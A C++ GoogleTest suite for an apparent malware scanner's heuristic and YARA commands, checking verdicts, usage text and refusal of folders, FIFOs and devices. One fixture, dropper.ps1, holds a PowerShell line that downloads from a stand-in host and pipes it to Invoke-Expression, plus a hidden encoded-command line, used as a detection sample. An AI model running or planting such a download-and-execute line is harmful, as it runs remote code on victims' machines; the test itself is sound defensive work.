// "heuristic" as a user runs it.
#include <sys/stat.h>

#include <gtest/gtest.h>

#include "support/test_support.hpp"

namespace {

using kelvanor::testing::after_text_banner;
using kelvanor::testing::cli_options;
using kelvanor::testing::run_cli;
using kelvanor::testing::TempDir;

// One CLI run: args go to run_cli, out is stdout with the banner cut off, and err_prefix is how
// stderr must begin in the heuristic test; the YARA test compares stderr to it in full, trailing
// newline included.
struct CommandCase {
  std::string name;
  std::vector<std::string> args;
  int exit_code;
  std::string out;  // after the banner
  std::string err_prefix;
};

// Each row runs in its own process against the same folder. The "no file" row shows that a missing
// argument prints usage and still exits 0, and the "clean" row shows that a word after the file is
// disregarded.
TEST(HeuristicCommandTest, ReportsVerdictsUsageAndErrors) {
  TempDir dir;
  dir.write("clean.txt", "just some ordinary notes\n");
  // A script with a download-and-run pair and a hidden PowerShell window scores well above the
  // command's threshold of 40.
  dir.write("dropper.ps1",
            "$c = New-Object Net.WebClient\n$c.DownloadString('http://x.test/a') | Invoke-Expression\n"
            "powershell -WindowStyle Hidden -EncodedCommand AAAA\n");
  const std::vector<CommandCase> cases = {
      {"no file", {"heuristic"}, 0, "Usage: kelvanor-core heuristic <file>\n", ""},
      {"missing", {"heuristic", "nope.bin"}, 1, "❌ File not found: nope.bin\n",
       "Error: NotFound(\"path not found: nope.bin\")"},
      {"clean", {"heuristic", "clean.txt", "ignored"}, 0, "✅ No heuristic threats detected\n", ""},
      // A link is followed to the file it names; a folder, a FIFO or a device, named directly
      // or through a link, is refused at once, before anything is opened for reading.
      {"link", {"heuristic", "link.ps1"}, 0,
       "⚠️ Heuristic analysis found 1 threat(s):\n  Heuristic.Script.EncodedCommand (severity: High)\n", ""},
      {"dangling link", {"heuristic", "dangling.txt"}, 1, "❌ File not found: dangling.txt\n",
       "Error: NotFound(\"path not found: dangling.txt\")"},
      {"folder", {"heuristic", "."}, 1, "", "Error: Scan(\"Refusing to scan a non-regular file: .\")"},
      {"link to folder", {"heuristic", "folder-link"}, 1, "",
       "Error: Scan(\"Refusing to scan a non-regular file: folder-link\")"},
      {"fifo", {"heuristic", "pipe"}, 1, "", "Error: Scan(\"Refusing to scan a non-regular file: pipe\")"},
      {"link to fifo", {"heuristic", "pipe-link"}, 1, "",
       "Error: Scan(\"Refusing to scan a non-regular file: pipe-link\")"},
      {"device", {"heuristic", "/dev/zero"}, 1, "", "Error: Scan(\"Refusing to scan a non-regular file: /dev/zero\")"},
  };
  // The links are made after the table but before any run. Their targets are relative, so they
  // resolve inside dir: folder-link names dir itself, and dangling.txt names a file that is never
  // written.
  std::filesystem::create_symlink("dropper.ps1", dir / "link.ps1");
  std::filesystem::create_symlink("missing.txt", dir / "dangling.txt");
  std::filesystem::create_directory_symlink(".", dir / "folder-link");
  // A FIFO with no writer would block any read, so these rows pass only because the type is
  // checked before anything is opened.
  ASSERT_EQ(::mkfifo((dir / "pipe").c_str(), 0600), 0);
  std::filesystem::create_symlink("pipe", dir / "pipe-link");
  for (const auto& c : cases) {
    auto options = cli_options(dir);
    options.timeout_seconds = 20;  // a command that waits on the FIFO fails here, not at the suite's limit
    auto r = run_cli(c.args, options);
    EXPECT_EQ(r.exit_code, c.exit_code) << c.name << "\n" << r.err;
    EXPECT_EQ(after_text_banner(r.out), c.out) << c.name;
    // Only the start of stderr is checked, because the table prefixes leave out the trailing
    // newline.
    EXPECT_TRUE(r.err.starts_with(c.err_prefix)) << c.name << "\n" << r.err;
  }

  // Run directly, dropper.ps1 gives the same single finding as the "link" row, which shows the
  // link row read the target's bytes.
  auto r = run_cli({"heuristic", "dropper.ps1"}, cli_options(dir));
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_EQ(after_text_banner(r.out),
            "⚠️ Heuristic analysis found 1 threat(s):\n  Heuristic.Script.EncodedCommand (severity: High)\n");
}

}  // namespace

namespace {

// The constructor creates work/, and every run starts there. Rule files written under
// dir/signatures/rules are therefore found, and a test that writes none runs with no rule folder
// at all.
struct YaraFixture {
  TempDir dir;
  kelvanor::testing::ProcessOptions options() const {
    auto o = cli_options(dir);
    o.working_dir = dir / "work";  // rules are read from ../signatures/rules
    return o;
  }
  YaraFixture() { std::filesystem::create_directories(dir / "work"); }
};

// With no rule files, eicar_test still matches, so that rule does not come from a rule folder. The
// "YARA scan:" line is printed before the target is checked, which is why failing rows still show
// it on stdout.
TEST(YaraCommandTest, ScanMatchesTheSampleRuleWithoutARuleFolder) {
  YaraFixture f;
  f.dir.write("work/sample.txt", "prefix " + kelvanor::testing::eicar_test_string() + " suffix");
  f.dir.write("work/clean.txt", "nothing to see");
  ASSERT_EQ(::mkfifo((f.dir / "work/pipe").c_str(), 0600), 0);
  std::filesystem::create_symlink("sample.txt", f.dir / "work/sample-link");
  std::filesystem::create_symlink("pipe", f.dir / "work/pipe-link");
  const std::vector<CommandCase> cases = {
      {"match", {"yara", "scan", "sample.txt"}, 0,
       "📜 YARA scan: sample.txt\n   ⚠️  1 rule(s) matched:\n   🔴 eicar_test (strings: $a)\n", ""},
      {"clean", {"yara", "scan", "clean.txt"}, 0, "📜 YARA scan: clean.txt\n   ✅ No YARA rules matched\n", ""},
      {"missing target", {"yara", "scan", "missing.bin"}, 1, "📜 YARA scan: missing.bin\n",
       "Error: NotFound(\"path not found: missing.bin\")\n"},
      // A link is followed to the file it names.
      {"link target", {"yara", "scan", "sample-link"}, 0,
       "📜 YARA scan: sample-link\n   ⚠️  1 rule(s) matched:\n   🔴 eicar_test (strings: $a)\n", ""},
      // What a scan refuses, named directly or through a link, ends the command with its text.
      {"fifo target", {"yara", "scan", "pipe"}, 1, "📜 YARA scan: pipe\n",
       "Error: Scan(\"Refusing to scan a non-regular file: pipe\")\n"},
      {"link to fifo", {"yara", "scan", "pipe-link"}, 1, "📜 YARA scan: pipe-link\n",
       "Error: Scan(\"Refusing to scan a non-regular file: pipe-link\")\n"},
      {"device target", {"yara", "scan", "/dev/zero"}, 1, "📜 YARA scan: /dev/zero\n",
       "Error: Scan(\"Refusing to scan a non-regular file: /dev/zero\")\n"},
      {"no target", {"yara", "scan"}, 0, "", ""},
      {"no subcommand", {"yara"}, 0,
       "📜 YARA Scanner:\n   scan <path>      — Scan file with YARA rules\n   rules            — List available YARA rules\n",
       ""},
      {"rules without folder", {"yara", "rules"}, 0, "📜 Available YARA rules:\n", ""},
  };
  for (const auto& c : cases) {
    auto options = f.options();
    options.timeout_seconds = 20;
    auto r = run_cli(c.args, options);
    EXPECT_EQ(r.exit_code, c.exit_code) << c.name << "\n" << r.err;
    EXPECT_EQ(after_text_banner(r.out), c.out) << c.name;
    EXPECT_EQ(r.err, c.err_prefix) << c.name;
  }
}

// Only first and third match, because the target contains "needle" and "haystack" but not
// "absent-text" or "zzz". The listing counts 3 rules for four rule lines, leaving out the indented
// one, and the CRLF line ending on the first rule does not stop it from matching.
TEST(YaraCommandTest, RuleFolderAddsRulesAndIsListed) {
  YaraFixture f;
  f.dir.write("signatures/rules/local.yar",
              "rule first { strings: $x = \"needle\" condition: $x }\r\n"
              "rule second { strings: $y = \"absent-text\" condition: $y }\n"
              "  rule indented { strings: $z = \"zzz\" condition: $z }\n"
              "rule third { strings: $w = \"haystack\" condition: $w }\n");
  // This rule would match "needle", yet it appears neither among the matches nor in the listing,
  // so only lowercase .yar files are read.
  f.dir.write("signatures/rules/UPPER.YAR", "rule ignored { strings: $a = \"needle\" condition: $a }\n");
  f.dir.write("work/target.bin", "a needle in a haystack");

  auto scan = run_cli({"yara", "scan", "target.bin"}, f.options());
  EXPECT_EQ(scan.exit_code, 0) << scan.err;
  EXPECT_EQ(after_text_banner(scan.out),
            "📜 YARA scan: target.bin\n   ⚠️  2 rule(s) matched:\n   🔴 first (strings: $x)\n   🔴 third (strings: $w)\n");

  auto rules = run_cli({"yara", "rules"}, f.options());
  EXPECT_EQ(rules.exit_code, 0) << rules.err;
  EXPECT_EQ(after_text_banner(rules.out), "📜 Available YARA rules:\n   📄 local.yar (3 rules)\n");
}

// A rule file that fails to parse adds no rule and writes nothing to stderr, while the built-in
// eicar_test rule still matches.
TEST(YaraCommandTest, ARefusedRuleFileIsSkippedSilently) {
  YaraFixture f;
  f.dir.write("signatures/rules/broken.yar", "rule broken { strings: $a = condition }");
  f.dir.write("work/target.bin", kelvanor::testing::eicar_test_string());
  auto r = run_cli({"yara", "scan", "target.bin"}, f.options());
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_EQ(after_text_banner(r.out), "📜 YARA scan: target.bin\n   ⚠️  1 rule(s) matched:\n   🔴 eicar_test (strings: $a)\n");
  EXPECT_EQ(r.err, "");
}

}  // namespace
